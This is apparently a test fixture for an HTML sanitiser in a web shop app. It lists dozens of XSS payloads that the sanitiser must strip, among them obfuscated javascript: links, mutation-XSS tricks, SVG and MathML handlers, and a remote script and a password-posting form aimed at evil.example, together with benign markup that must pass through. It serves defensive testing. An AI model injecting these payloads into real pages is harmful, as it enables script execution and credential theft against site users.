/**
 * Hostile remote markup and markup that must come through, shared by the sanitiser's unit test and the
 * browser test that shows it in a page. Every payload sets the flag `PWNED_FLAG` on `window` if it ever runs.
 */
export const PWNED_FLAG = '__orlaviPwned';
const P = `window.${PWNED_FLAG}=1`;

/** [what, markup] */
export const HOSTILE: readonly (readonly [string, string])[] = [
  // scripts and event handlers
  ['script element', `<script>${P}</script>`],
  ['script element in mixed case', `<ScRiPt>${P}</sCrIpT>`],
  ['remote script', '<script src="https://evil.example/x.js"></script>'],
  ['picture error handler', `<img src="x" onerror="${P}">`],
  ['handler behind slashes', `<img/src="x"/onerror="${P}">`],
  ['handler on a block', `<div onmouseover="${P}" onclick="${P}">hover</div>`],
  ['body load handler', `<body onload="${P}">`],
  ['SVG load handler', `<svg onload="${P}"><circle r="1"></circle></svg>`],
  ['script inside SVG', `<svg><script>${P}</script></svg>`],
  ['toggle handler', `<details open ontoggle="${P}"><summary>s</summary></details>`],
  ['media source error handler', `<video><source src="x" onerror="${P}"></video>`],
  ['script in a template', `<template><script>${P}</script><img src="x" onerror="${P}"></template>`],
  ['noscript attribute breakout', `<noscript><p title="</noscript><img src=x onerror=${P}>"></p></noscript>`],
  ['MathML style confusion', `<math><mtext><table><mglyph><style><img src=x onerror=${P}>`],
  ['SVG animation of an address', `<svg><a><animate attributeName="href" values="javascript:${P}"/><text y="10">a</text></a></svg>`],
  ['SVG set of a handler', `<svg><set attributeName="onmouseover" to="${P}"/></svg>`],
  // links with script and data addresses, in every case and spacing
  ['javascript link', `<a href="javascript:${P}">j</a>`],
  ['javascript link in capitals', `<a href="JAVASCRIPT:${P}">j</a>`],
  ['javascript link after spaces', `<a href="   javascript:${P}">j</a>`],
  ['javascript link split by a tab', `<a href="java&#9;script:${P}">j</a>`],
  ['javascript link split by a new line', `<a href="java&#x0A;script:${P}">j</a>`],
  ['javascript link after a control character', `<a href="&#1;javascript:${P}">j</a>`],
  ['decimal entity scheme', `<a href="&#106;avascript:${P}">j</a>`],
  ['hex entity scheme', `<a href="&#x6A;&#x61;&#x76;&#x61;script:${P}">j</a>`],
  ['named entity colon', `<a href="javascript&colon;${P}">j</a>`],
  ['vbscript link', '<a href="vbscript:msgbox(1)">v</a>'],
  ['vbscript link in mixed case', '<a href="VbScRiPt:msgbox(1)">v</a>'],
  ['data link to a page', `<a href="data:text/html,<script>${P}</script>">d</a>`],
  ['data link in capitals', '<a href="DATA:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">d</a>'],
  ['data link after a space', `<a href=" data:text/html,<script>${P}</script>">d</a>`],
  ['data picture as a link', '<a href="data:image/png;base64,iVBORw0KGgo=">d</a>'],
  ['scheme-relative link', '<a href="//evil.example/x">s</a>'],
  ['backslash host link', '<a href="/\\evil.example/x">s</a>'],
  ['double backslash link', '<a href="\\\\evil.example/x">s</a>'],
  ['image map area', `<map name="m"><area href="javascript:${P}" shape="rect" coords="0,0,9,9"></map>`],
  ['SVG xlink address', `<svg><a xlink:href="javascript:${P}"><text y="10">x</text></a></svg>`],
  ['SVG href address', `<svg><a href="javascript:${P}"><text y="10">x</text></a></svg>`],
  ['MathML link', `<math><mi xlink:href="javascript:${P}" href="javascript:${P}">x</mi></math>`],
  ['SVG use of a data document', '<svg><use href="data:image/svg+xml;base64,PHN2Zz48L3N2Zz4=#x"></use></svg>'],
  // pictures
  ['javascript picture', `<img src="javascript:${P}">`],
  ['scheme-relative picture', '<img src="//evil.example/x.png">'],
  ['SVG data picture', '<img src="data:image/svg+xml;base64,PHN2ZyBvbmxvYWQ9ImFsZXJ0KDEpIj48L3N2Zz4=">'],
  ['javascript srcset', `<img srcset="javascript:${P} 1x">`],
  ['srcset with one bad candidate', `<img srcset="https://ok.example/a.png 1x, javascript:${P} 2x">`],
  ['scheme-relative srcset', '<picture><source srcset="//evil.example/a.png"><img src="https://ok.example/a.png"></picture>'],
  ['javascript poster', `<video poster="javascript:${P}"></video>`],
  // styles
  ['style attribute with a script address', `<div style="background:url(javascript:${P})">s</div>`],
  ['style attribute with a behaviour', '<p style="behavior:url(https://evil.example/x.htc)">s</p>'],
  ['style element', `<style>body{background:url("javascript:${P}")}</style><p>after</p>`],
  ['style element import', '<style>@import "https://evil.example/x.css";</style>'],
  ['style inside SVG', `<svg><style>*{fill:url(javascript:${P})}</style></svg>`],
  // the document around the block
  ['base address', '<base href="https://evil.example/">'],
  ['refresh to a script', `<meta http-equiv="refresh" content="0;url=javascript:${P}">`],
  ['outside stylesheet', '<link rel="stylesheet" href="https://evil.example/x.css">'],
  ['name clobbering the document', '<img name="getElementById" src="https://ok.example/a.png"><form id="cookie"></form>'],
  // forms and frames
  ['form posting elsewhere', '<form action="https://evil.example/steal"><input name="pwd" type="password"><button>go</button></form>'],
  ['button with a form address', `<button formaction="javascript:${P}">b</button>`],
  ['focusing input', `<input autofocus onfocus="${P}">`],
  ['frame of a script address', `<iframe src="javascript:${P}"></iframe>`],
  ['frame of inline markup', `<iframe srcdoc="<script>${P}</script>"></iframe>`],
  ['frameset', `<frameset><frame src="javascript:${P}"></frameset>`],
  ['object', `<object data="javascript:${P}"></object>`],
  ['embed', `<embed src="javascript:${P}">`],
];

/** [what, markup, the markup that comes out] */
export const KEEPS: readonly (readonly [string, string, string])[] = [
  ['plain text', '好物推荐：当季新茶', '好物推荐：当季新茶'],
  ['paragraphs and emphasis', '<p>新茶<b>上市</b><i>限量</i><br>包邮</p>', '<p>新茶<b>上市</b><i>限量</i><br>包邮</p>'],
  ['web picture', '<img src="https://img.example/a.jpg" alt="茶" width="750">', '<img src="https://img.example/a.jpg" alt="茶" width="750">'],
  ['relative picture', '<img src="img/a.png">', '<img src="img/a.png">'],
  ['inline picture', '<img src="data:image/png;base64,iVBORw0KGgo=">', '<img src="data:image/png;base64,iVBORw0KGgo=">'],
  ['picture sizes', '<img srcset="https://img.example/a.jpg 1x, https://img.example/a@2x.jpg 2x">', '<img srcset="https://img.example/a.jpg 1x, https://img.example/a@2x.jpg 2x">'],
  [
    'web link: opens outside the app, whatever target it brought',
    '<a href="https://shop.example/x" target="_self" rel="opener">店铺</a>',
    '<a href="https://shop.example/x" target="_blank" rel="noopener noreferrer">店铺</a>',
  ],
  ['route link: stays in the app', '<a href="#/goods_detail/12" target="_blank">详情</a>', '<a href="#/goods_detail/12">详情</a>'],
  ['page link: stays in the app', '<a href="bazelo.html#/bazelo">商城</a>', '<a href="bazelo.html#/bazelo">商城</a>'],
  ['lists', '<ul><li>一</li><li>二</li></ul><ol><li>三</li></ol>', '<ul><li>一</li><li>二</li></ul><ol><li>三</li></ol>'],
  [
    'table',
    '<table><thead><tr><th>规格</th></tr></thead><tbody><tr><td colspan="2">500g</td></tr></tbody></table>',
    '<table><thead><tr><th>规格</th></tr></thead><tbody><tr><td colspan="2">500g</td></tr></tbody></table>',
  ],
  ['video with a poster', '<video src="https://v.example/a.mp4" poster="https://img.example/p.jpg" controls=""></video>', '<video src="https://v.example/a.mp4" poster="https://img.example/p.jpg" controls=""></video>'],
  ['SVG drawing', '<svg viewBox="0 0 10 10"><circle cx="5" cy="5" r="4" fill="red"></circle></svg>', '<svg viewBox="0 0 10 10"><circle cx="5" cy="5" r="4" fill="red"></circle></svg>'],
];
